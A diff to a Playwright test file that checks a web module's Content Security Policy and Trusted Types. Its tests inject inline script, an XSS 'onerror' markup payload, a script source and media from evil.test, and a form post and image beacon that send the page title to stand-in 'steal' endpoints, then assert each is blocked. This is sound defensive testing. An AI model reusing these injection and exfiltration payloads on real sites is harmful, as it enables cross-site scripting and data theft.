@@ -1,6 +1,7 @@
 import { test, expect, ownVisitor, type DevHostDriver } from './fixtures';
 import type { Frame } from '@playwright/test';
 import { E2E_URLS } from './stack_ports';
+import { HOME } from './api_paths';
 
 async function moduleFrame(devHost: DevHostDriver): Promise<Frame> {
   await expect(devHost.module.locator('section[data-route]').first()).toBeVisible();
@@ -10,6 +11,10 @@ async function moduleFrame(devHost: DevHostDriver): Promise<Frame> {
 }
 
 type Watched = Window & { violations?: string[] };
+
+/** What the browser prints when the page policy or Trusted Types refuse something. */
+const POLICY_REFUSALS =
+  /violates the (following|document's) Content Security Policy|requires 'Trusted\w+' assignment/i;
 
 /**
  * Starts recording the policy violations the module's page reports (the browser sends them as
@@ -28,14 +33,16 @@ test.describe('the content security policy of the module page', () => {
   test('blocks an injected inline script and a request to a foreign origin', async ({
     devHost,
   }) => {
-    devHost.allowConsoleErrors(/violates the (following|document's) Content Security Policy/);
+    devHost.allowConsoleErrors(POLICY_REFUSALS);
     await devHost.guideSeen();
     await devHost.open();
     const frame = await moduleFrame(devHost);
     const violations = await watchViolations(frame);
     const outcome = await frame.evaluate(async () => {
+      // A text node, not script text: Trusted Types would refuse the text before the policy's
+      // script rule is reached.
       const script = document.createElement('script');
-      script.textContent = 'window.__injected = true';
+      script.append(document.createTextNode('window.__injected = true'));
       document.head.append(script);
       let fetched: string;
       try {
@@ -47,9 +54,11 @@ test.describe('the content security policy of the module page', () => {
       return { injected: (window as { __injected?: boolean }).__injected === true, fetched };
     });
     expect(outcome).toEqual({ injected: false, fetched: 'blocked' });
-    await expect
-      .poll(violations)
-      .toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
+    await expect.poll(violations).toEqual(expect.arrayContaining(['connect-src']));
+    const scriptRule = (await violations()).filter((d) =>
+      ['script-src-elem', 'require-trusted-types-for'].includes(d),
+    );
+    expect(scriptRule.length).toBeGreaterThan(0);
   });
 });
 
@@ -57,7 +66,7 @@ test.describe('the content security policy closes the other doors out', () => {
   test('an injected <base>, a form post and an image to a foreign origin reach nowhere', async ({
     devHost,
   }) => {
-    devHost.allowConsoleErrors(/violates the (following|document's) Content Security Policy/);
+    devHost.allowConsoleErrors(POLICY_REFUSALS);
     // Whatever reaches the foreign origin is answered here, so that a leak shows as one.
     const reached: string[] = [];
     await devHost.page.route(/^https?:\/\/evil\.test\//, (route) => {
@@ -83,19 +92,31 @@ test.describe('the content security policy closes the other doors out', () => {
       image.src = `http://evil.test/pixel.gif?t=${encodeURIComponent(document.title)}`;
       const picture = await loaded;
 
+      // The module plays nothing itself: no media from anywhere, https or not.
+      const video = document.createElement('video');
+      const played = new Promise((done) => {
+        video.onloadedmetadata = () => done('loaded');
+        video.onerror = () => done('blocked');
+      });
+      video.src = 'https://evil.test/v.mp4';
+      document.body.append(video);
+      const media = await played;
+      video.remove();
+
       const form = document.createElement('form');
       form.method = 'post';
       form.action = 'https://evil.test/steal';
       form.append(Object.assign(document.createElement('input'), { name: 't', value: 'x' }));
       document.body.append(form);
       form.submit();
-      return { baseUri, picture };
+      return { baseUri, picture, media };
     });
     expect(outcome.baseUri).toBe(moduleUrl);
     expect(outcome.picture).toBe('blocked');
+    expect(outcome.media).toBe('blocked');
     await expect
       .poll(violations)
-      .toEqual(expect.arrayContaining(['base-uri', 'img-src', 'form-action']));
+      .toEqual(expect.arrayContaining(['base-uri', 'img-src', 'form-action', 'media-src']));
     // Nothing reaches the foreign origin, not even a little later.
     await devHost.page.waitForTimeout(300);
     expect(reached).toEqual([]);
@@ -152,6 +173,80 @@ test.describe('the content security policy closes the other doors out', () => {
     });
     await devHost.page.evaluate(() => window.devHost!.pushEvent('babyChanged', { bid: 'b-2' }));
     await logged;
+  });
+});
+
+test.describe('Trusted Types', () => {
+  test('refuse markup and script addresses from any script, and any policy but the module’s', async ({
+    devHost,
+  }) => {
+    devHost.allowConsoleErrors(POLICY_REFUSALS);
+    // An answer large enough to be decoded on the module's worker, whose script address
+    // goes through the module's own policy.
+    const padding = 'x'.repeat(20_000);
+    const data = {
+      cardInfo: [
+        {
+          cardId: 13,
+          cardType: 'pc_strategy',
+          data: { title: 'Tips', articles: [{ id: 'a1', articleTitle: 'Article', target: '' }] },
+        },
+      ],
+    };
+    await devHost.scenario({
+      faults: {
+        [HOME]: { kind: 'raw', body: JSON.stringify({ code: 0, message: '', data, padding }) },
+      },
+    });
+    const workers: string[] = [];
+    devHost.page.on('worker', (worker) => workers.push(worker.url()));
+    await devHost.guideSeen();
+    await devHost.open();
+    await expect(devHost.module.locator('[data-testid="study-article-item"]')).toHaveCount(1);
+    expect(workers.filter((url) => url.startsWith(`blob:${E2E_URLS.module}`))).toHaveLength(1);
+
+    const frame = await moduleFrame(devHost);
+    const tries = await frame.evaluate(() => {
+      type Factory = { createPolicy(name: string, rules: object): unknown };
+      const factory = (window as unknown as { trustedTypes: Factory }).trustedTypes;
+      const attempts: Record<string, () => unknown> = {
+        innerHTML: () => {
+          document.createElement('div').innerHTML = '<img src=x onerror="top.__injected=1">';
+        },
+        insertAdjacentHTML: () => document.body.insertAdjacentHTML('beforeend', '<b>x</b>'),
+        scriptText: () => {
+          document.createElement('script').textContent = 'top.__injected=1';
+        },
+        scriptSrc: () => {
+          document.createElement('script').src = 'https://evil.test/x.js';
+        },
+        worker: () => new Worker('data:text/javascript,1'),
+        newPolicy: () => factory.createPolicy('evil', { createHTML: (t: string) => t }),
+        modulePolicyAgain: () => factory.createPolicy('plume', { createHTML: (t: string) => t }),
+      };
+      return Object.fromEntries(
+        Object.entries(attempts).map(([name, run]) => {
+          try {
+            run();
+            return [name, 'done'];
+          } catch {
+            return [name, 'refused'];
+          }
+        }),
+      );
+    });
+    expect(tries).toEqual({
+      innerHTML: 'refused',
+      insertAdjacentHTML: 'refused',
+      scriptText: 'refused',
+      scriptSrc: 'refused',
+      worker: 'refused',
+      newPolicy: 'refused',
+      modulePolicyAgain: 'refused',
+    });
+    expect(await frame.evaluate(() => (window as { __injected?: unknown }).__injected)).toBe(
+      undefined,
+    );
   });
 });
 
@@ -243,6 +338,8 @@ test.describe('no console line carries a personal field', () => {
       }
       const personal = [
         devHost.deviceId,
+        BABY.bid,
+        BABY.userNo,
         BABY.nick,
         BABY.birthDesc,
         String(BABY.birth),
